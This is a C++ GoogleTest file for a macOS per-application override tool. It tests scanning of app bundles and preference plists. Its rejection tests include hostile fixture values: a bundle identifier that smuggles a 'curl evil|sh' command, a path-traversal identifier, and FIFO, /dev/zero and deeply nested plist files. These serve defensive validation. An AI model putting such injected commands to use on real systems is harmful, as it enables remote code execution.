// The installed-application scan over fixture bundles, and the fast scan of preference files.

#include "dovrel/core/perapp/PerAppOverrideService.h"

#include "dovrel/core/perapp/SystemPerAppDefaultsExecutor.h"
#include "tests/support/PlistFiles.h"
#include "tests/support/ScopedEnvironmentVariable.h"
#include "tests/support/ScopedTestHome.h"
#include "tests/support/TextFiles.h"

#include <plist/plist.h>

#include <gtest/gtest.h>

#include <sys/stat.h>

#include <chrono>
#include <cstdint>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <memory>
#include <set>
#include <string>
#include <vector>

namespace dovrel {
namespace {

namespace fs = std::filesystem;
using test_support::PlistFormat;
using test_support::PlistPtr;
using test_support::ScopedEnvironmentVariable;
using test_support::ScopedTestHome;
using test_support::writeFile;

// A dictionary built by the caller, written as a property list file.
void writePlist(const fs::path& path, const std::function<void(plist_t)>& fill,
                PlistFormat format) {
    // PlistPtr owns the root dictionary and frees it after the file is written; nodes that fill
    // adds become owned by the dictionary.
    PlistPtr root(plist_new_dict());
    fill(root.get());
    test_support::writePlistFile(path, root.get(), format);
}

void setString(plist_t dictionary, const char* key, const std::string& value) {
    // The dictionary takes ownership of the new string node, so nothing is freed here.
    plist_dict_set_item(dictionary, key, plist_new_string(value.c_str()));
}

void setBool(plist_t dictionary, const char* key, bool value) {
    plist_dict_set_item(dictionary, key, plist_new_bool(value ? 1 : 0));
}

void setStrings(plist_t dictionary, const char* key, const std::vector<std::string>& values) {
    // The array is handed to the dictionary once filled and is owned by it from then on.
    plist_t array = plist_new_array();
    for (const auto& value : values) {
        plist_array_append_item(array, plist_new_string(value.c_str()));
    }
    plist_dict_set_item(dictionary, key, array);
}

// Fields left nullopt are not written to Info.plist, so a fixture can lack an identifier or either
// name.
struct BundleInfo {
    std::optional<std::string> identifier;
    std::optional<std::string> displayName;
    std::optional<std::string> bundleName;
    PlistFormat format = PlistFormat::xml;
};

// "<folder>/<name>/Contents/Info.plist" as macOS lays a bundle out.
fs::path makeBundle(const fs::path& folder, const std::string& name, const BundleInfo& info) {
    // Only Info.plist is written; the scan lists the bundle without any executable inside it.
    const fs::path bundle = folder / name;
    writePlist(
        bundle / "Contents" / "Info.plist",
        [&](plist_t dictionary) {
            if (info.identifier) {
                setString(dictionary, "CFBundleIdentifier", *info.identifier);
            }
            if (info.displayName) {
                setString(dictionary, "CFBundleDisplayName", *info.displayName);
            }
            if (info.bundleName) {
                setString(dictionary, "CFBundleName", *info.bundleName);
            }
        },
        info.format);
    return bundle;
}

class PerAppScanTest : public ::testing::Test {
  protected:
    // Creates the folder under the test home, so every test builds its own tree from nothing.
    fs::path folder(const std::string& name) const {
        const fs::path path = home_.root() / name;
        fs::create_directories(path);
        return path;
    }

    ScopedTestHome home_;
    // Clears DOVREL_APPLICATIONS_DIRS for each test so a value from the outer environment cannot
    // change the default folders.
    ScopedEnvironmentVariable noOverride_{"DOVREL_APPLICATIONS_DIRS", std::nullopt};
};

TEST_F(PerAppScanTest, FindsBundlesAtTheTopLevelAndNamesThem) {
    const fs::path apps = folder("Applications");
    // Both XML and binary Info.plist files are read, CFBundleDisplayName takes precedence over
    // CFBundleName, and a bundle ending in .APP counts like .app.
    const fs::path textEdit = makeBundle(
        apps, "TextEdit.app", {"com.apple.TextEdit", "TextEdit", "Ignored", PlistFormat::xml});
    const fs::path notes = makeBundle(
        apps, "Notes.app", {"com.apple.Notes", std::nullopt, " Notes ", PlistFormat::binary});
    const fs::path plain = makeBundle(apps, "Plain Tool.app", {"com.example.plain"});
    // A blank display name falls back to the file name, not to the bundle name.
    const fs::path blank =
        makeBundle(apps, "Blank.app", {"com.example.blank", "  \n", "Bundle Name"});
    const fs::path upper = makeBundle(
        apps, "Foo.APP", {"com.example.foo", std::nullopt, std::nullopt, PlistFormat::binary});

    // Skipped: no Info.plist, unreadable or wrong-shaped Info.plist, identifiers that are missing,
    // not text or not a bundle identifier, hidden and nested bundles, other files.
    fs::create_directories(apps / "Empty.app" / "Contents");
    writeFile(apps / "Garbage.app" / "Contents" / "Info.plist", "not a property list");
    writeFile(apps / "Array.app" / "Contents" / "Info.plist",
              "<?xml version=\"1.0\"?><plist version=\"1.0\"><array><string>x</string></array>"
              "</plist>");
    makeBundle(apps, "NoIdentifier.app", {std::nullopt, "No Identifier"});
    writePlist(
        apps / "Number.app" / "Contents" / "Info.plist",
        [](plist_t d) { plist_dict_set_item(d, "CFBundleIdentifier", plist_new_uint(42)); },
        PlistFormat::xml);
    // These identifiers are rejected as they stand rather than trimmed or cleaned: a trailing
    // space, path segments, shell characters, and the global domain name.
    makeBundle(apps, "Trailing.app", {"com.example.trailing "});
    makeBundle(apps, "Traversal.app", {"../../Library/Preferences/evil"});
    makeBundle(apps, "Shell.app", {"com.x;curl evil|sh;#"});
    makeBundle(apps, "Global.app", {"NSGlobalDomain"});
    // Hidden bundles and bundles inside subfolders are not listed; only the top level of each
    // folder is scanned.
    makeBundle(apps, ".Hidden.app", {"com.example.hidden"});
    makeBundle(apps / "Utilities", "Nested.app", {"com.example.nested"});
    // A plain file ending in .app is no bundle, and other files are ignored.
    writeFile(apps / "File.app", "a plain file");
    writeFile(apps / "readme.txt", "not a bundle");

    const std::vector<InstalledMacApp> found =
        PerAppOverrideService::scanInstalledApps(std::vector<fs::path>{apps});
    // The result is sorted by display name: Blank, Foo, Notes, Plain Tool, TextEdit.
    EXPECT_EQ(found, (std::vector<InstalledMacApp>{
                         {"com.example.blank", "Blank", blank},
                         {"com.example.foo", "Foo", upper},
                         {"com.apple.Notes", "Notes", notes},
                         {"com.example.plain", "Plain Tool", plain},
                         {"com.apple.TextEdit", "TextEdit", textEdit},
                     }));
}

TEST_F(PerAppScanTest, FirstFolderWinsAndMissingFoldersAreEmpty) {
    const fs::path system = folder("Applications");
    const fs::path user = folder("home/Applications");
    const fs::path first = makeBundle(system, "Editor.app", {"com.example.editor", "Editor"});
    makeBundle(user, "Editor Copy.app", {"com.example.editor", "Editor Copy"});
    const fs::path own = makeBundle(user, "Own.app", {"com.example.own"});

    // Missing folders are skipped without error; for the shared identifier the bundle found first,
    // in system, is kept and the copy in user dropped.
    const auto found = PerAppOverrideService::scanInstalledApps(
        std::vector<fs::path>{home_.root() / "missing", system, user, home_.root() / "nowhere"});
    EXPECT_EQ(found, (std::vector<InstalledMacApp>{{"com.example.editor", "Editor", first},
                                                   {"com.example.own", "Own", own}}));
    // No folders, or only missing ones, give an empty list.
    EXPECT_TRUE(PerAppOverrideService::scanInstalledApps(std::vector<fs::path>{}).empty());
    EXPECT_TRUE(
        PerAppOverrideService::scanInstalledApps(std::vector<fs::path>{home_.root() / "missing"})
            .empty());
}

TEST_F(PerAppScanTest, SortsWithoutRegardToCaseKeepingDiscoveryOrder) {
    const fs::path a = folder("A");
    const fs::path b = folder("B");
    makeBundle(a, "1.app", {"com.example.zeta", "zeta"});
    makeBundle(a, "2.app", {"com.example.upper", "Alpha"});
    makeBundle(a, "3.app", {"com.example.lower", "alpha"});
    makeBundle(a, "4.app", {"com.example.beta", "Beta"});
    makeBundle(b, "0.app", {"com.example.first-in-b", "ALPHA"});

    std::vector<std::string> order;
    for (const auto& app : PerAppOverrideService::scanInstalledApps(std::vector<fs::path>{a, b})) {
        order.push_back(app.bundleIdentifier);
    }
    // Sorting ignores case and keeps discovery order among ties: Alpha, alpha and ALPHA compare
    // equal, so 2.app and 3.app from folder a come before 0.app from folder b.
    EXPECT_EQ(order, (std::vector<std::string>{"com.example.upper", "com.example.lower",
                                               "com.example.first-in-b", "com.example.beta",
                                               "com.example.zeta"}));
}

TEST_F(PerAppScanTest, DefaultFoldersAndTheirOverride) {
    // Without the variable the defaults are the system Applications folder, the user's own under
    // the test home, and the two system application folders.
    EXPECT_EQ(PerAppOverrideService::defaultSearchDirectories(),
              (std::vector<fs::path>{"/Applications", home_.home() / "Applications",
                                     "/System/Applications", "/System/Applications/Utilities"}));

    const fs::path fixtures = folder("fixtures");
    const fs::path tool = makeBundle(fixtures, "Tool.app", {"com.example.tool"});
    // The value is split on ':' with the empty part between '::' dropped; listed folders are kept
    // even when missing.
    ScopedEnvironmentVariable dirs{"DOVREL_APPLICATIONS_DIRS",
                                   fixtures.string() + "::" + (home_.root() / "missing").string()};
    EXPECT_EQ(PerAppOverrideService::defaultSearchDirectories(),
              (std::vector<fs::path>{fixtures, home_.root() / "missing"}));
    // The scan without arguments uses defaultSearchDirectories, so it sees only the fixture
    // folder.
    EXPECT_EQ(PerAppOverrideService::scanInstalledApps(),
              (std::vector<InstalledMacApp>{{"com.example.tool", "Tool", tool}}));
}

TEST(InstalledMacAppTest, ProtectedApplicationsNeedFullDiskAccess) {
    // The check compares the exact identifier, so the same identifier in lower case is not
    // protected.
    EXPECT_TRUE((InstalledMacApp{"com.apple.Safari", "Safari", "/Applications/Safari.app"})
                    .requiresFullDiskAccess());
    EXPECT_FALSE((InstalledMacApp{"com.apple.safari", "Safari", "/Applications/Safari.app"})
                     .requiresFullDiskAccess());
    const InstalledMacApp app{"com.apple.Notes", "Notes", "/Applications/Notes.app"};
    InstalledMacApp renamed = app;
    renamed.displayName = "Notizen";
    // Equality covers every field, display name included, and equal copies hash alike.
    EXPECT_NE(app, renamed);
    EXPECT_EQ(std::hash<InstalledMacApp>{}(app),
              std::hash<InstalledMacApp>{}(InstalledMacApp(app)));
}

// ---------------------------------------------------------------------------------------------
// Fast scan of the preference files

TEST_F(PerAppScanTest, FastScanKeepsOnlyOverriddenApplications) {
    const fs::path prefs = folder("prefs-fixture");
    // Only the identifier matters to the fast scan; name and path are derived from it.
    const auto app = [](const std::string& id) {
        return InstalledMacApp{id, id, "/Applications/" + id + ".app"};
    };
    // Preference files are looked up as <identifier>.plist inside prefs; ShowRuler is no override,
    // so this app is not listed.
    writePlist(
        prefs / "com.example.unrelated.plist", [](plist_t d) { setBool(d, "ShowRuler", true); },
        PlistFormat::binary);
    writePlist(
        prefs / "com.example.windows.plist",
        [](plist_t d) { setBool(d, "NSQuitAlwaysKeepsWindows", false); }, PlistFormat::binary);
    writePlist(
        prefs / "com.example.language.plist",
        [](plist_t d) {
            // The first AppleLanguages entry, trimmed, gives languageCode tr;
            // ApplePressAndHoldEnabled held as a string instead of a bool adds no override.
            setStrings(d, "AppleLanguages", {" tr ", "en"});
            setString(d, "ApplePressAndHoldEnabled", "maybe");
        },
        PlistFormat::xml);
    // A blank first AppleLanguages entry gives no language override, so this app is not listed.
    writePlist(
        prefs / "com.example.blank.plist",
        [](plist_t d) { setStrings(d, "AppleLanguages", {"  "}); }, PlistFormat::xml);
    // Readable, with overrides, but protected: never read.
    writePlist(
        prefs / "com.apple.Safari.plist", [](plist_t d) { setBool(d, "NSAppSleepDisabled", true); },
        PlistFormat::binary);
    writeFile(prefs / "com.example.garbage.plist", "garbage");
    // An identifier that is no bundle identifier is never turned into a path.
    writePlist(
        home_.root() / "outside.plist", [](plist_t d) { setBool(d, "NSAppSleepDisabled", true); },
        PlistFormat::binary);

    // com.example.missing has no file and is simply absent; ../outside would name outside.plist in
    // the test home, which holds an override, yet it is not listed.
    const auto found = PerAppOverrideService::scanExistingOverridesFast(
        {app("com.example.unrelated"), app("com.example.windows"), app("com.example.language"),
         app("com.example.blank"), app("com.apple.Safari"), app("com.example.garbage"),
         app("com.example.missing"), app("../outside")},
        prefs);
    // Only apps with at least one active override appear, each compared as a full state built from
    // empty() plus its overrides.
    const auto& overridden = found.overrides;

    PerAppOverrideState windows = PerAppOverrideState::empty("com.example.windows");
    windows.quitAlwaysKeepsWindows = false;
    PerAppOverrideState language = PerAppOverrideState::empty("com.example.language");
    language.languageCode = "tr";
    EXPECT_EQ(overridden, (std::map<std::string, PerAppOverrideState>{
                              {"com.example.windows", windows},
                              {"com.example.language", language},
                          }));
    // A missing or damaged file holds no override: nothing is unknown here.
    EXPECT_TRUE(found.unreadable.empty());
    // An empty app list reads nothing and yields no overrides.
    EXPECT_TRUE(PerAppOverrideService::scanExistingOverridesFast({}, prefs).overrides.empty());
}

// Applications folders and preference folders are anyone's to fill: a FIFO in a file's place
// must not block the scan, /dev/zero must not fill memory, and a list nested too deep for
// libplist's recursion must not crash it. A bundle with such an Info.plist is passed over; a
// preference file that is no regular file is not read and its overrides are unknown (it used to
// count as holding none), while one too deep to parse is damaged and holds none.
TEST_F(PerAppScanTest, HostileFilesArePassedOverWithoutBlockingOrCrashing) {
    const fs::path apps = folder("Applications");
    makeBundle(apps, "Plain.app", {"com.example.plain"});
    fs::create_directories(apps / "Fifo.app" / "Contents");
    // mkfifo makes a named pipe at the Info.plist path; opening a pipe to read waits until a
    // writer appears.
    ASSERT_EQ(::mkfifo((apps / "Fifo.app" / "Contents" / "Info.plist").c_str(), 0600), 0);
    // 100000 levels of nested arrays in binary property-list form.
    writeFile(apps / "Deep.app" / "Contents" / "Info.plist",
              test_support::nestedArraysBinaryPlist(100000));
    fs::create_directories(apps / "Zero.app" / "Contents");
    // Through this link a read sees an endless stream of zero bytes.
    fs::create_symlink("/dev/zero", apps / "Zero.app" / "Contents" / "Info.plist");

    // {{apps}} builds a one-element vector of paths.
    const std::vector<InstalledMacApp> found = PerAppOverrideService::scanInstalledApps({{apps}});
    ASSERT_EQ(found.size(), 1U);
    EXPECT_EQ(found.front().bundleIdentifier, "com.example.plain");

    const fs::path prefs = folder("prefs");
    const auto app = [](const std::string& id) {
        return InstalledMacApp{id, id, "/Applications/" + id + ".app"};
    };
    ASSERT_EQ(::mkfifo((prefs / "com.example.fifo.plist").c_str(), 0600), 0);
    fs::create_symlink("/dev/zero", prefs / "com.example.zero.plist");
    writeFile(prefs / "com.example.deep.plist", test_support::nestedArraysBinaryPlist(100000));
    writePlist(
        prefs / "com.example.windows.plist",
        [](plist_t d) { setBool(d, "NSQuitAlwaysKeepsWindows", false); }, PlistFormat::binary);

    const auto scanned = PerAppOverrideService::scanExistingOverridesFast(
        {app("com.example.fifo"), app("com.example.zero"), app("com.example.deep"),
         app("com.example.windows")},
        prefs);
    ASSERT_EQ(scanned.overrides.size(), 1U);
    EXPECT_TRUE(scanned.overrides.contains("com.example.windows"));
    // The FIFO and the /dev/zero link are no regular files, so their apps land in unreadable; the
    // deep file parses as damaged and appears in neither result.
    EXPECT_EQ(scanned.unreadable, (std::set<std::string>{"com.example.fifo", "com.example.zero"}));
}

TEST_F(PerAppScanTest, FastScanReadsWhatTheDefaultsStandInWrote) {
    // Points the executor at the executable built for tests, so setLanguage and setBoolOverride
    // write preference files under the test home.
    ScopedEnvironmentVariable defaultsPath{"DOVREL_DEFAULTS_EXECUTABLE",
                                           std::string(DOVREL_DEFAULTS_STANDIN_PATH)};
    // Clears DOVREL_DEFAULTS_STANDIN_DELAY_MS so no delay set in the outer environment applies.
    ScopedEnvironmentVariable noDelay{"DOVREL_DEFAULTS_STANDIN_DELAY_MS", std::nullopt};
    // The preferences folder follows the test home, so the scan below, given no folder, reads what
    // the executor wrote.
    EXPECT_EQ(PerAppOverrideService::defaultPreferencesDirectory(), home_.preferences());

    using namespace std::chrono_literals;
    const SystemPerAppDefaultsExecutor executor({30s, 30s, 30s});
    executor.setLanguage("ja", "com.example.editor");
    executor.setBoolOverride(true, PerAppOverrideKey::appNapDisabled, "com.example.editor");

    const auto overridden = PerAppOverrideService::scanExistingOverridesFast(
                                {{"com.example.editor", "Editor", "/Applications/Editor.app"},
                                 {"com.example.other", "Other", "/Applications/Other.app"}})
                                .overrides;
    ASSERT_EQ(overridden.size(), 1U);
    // The fast scan must agree with the executor's own readState and count two overrides, the
    // language and appNapDisabled.
    EXPECT_EQ(overridden.at("com.example.editor"), executor.readState("com.example.editor"));
    EXPECT_EQ(overridden.at("com.example.editor").activeOverrideCount(), 2);
}

}  // namespace
}  // namespace dovrel
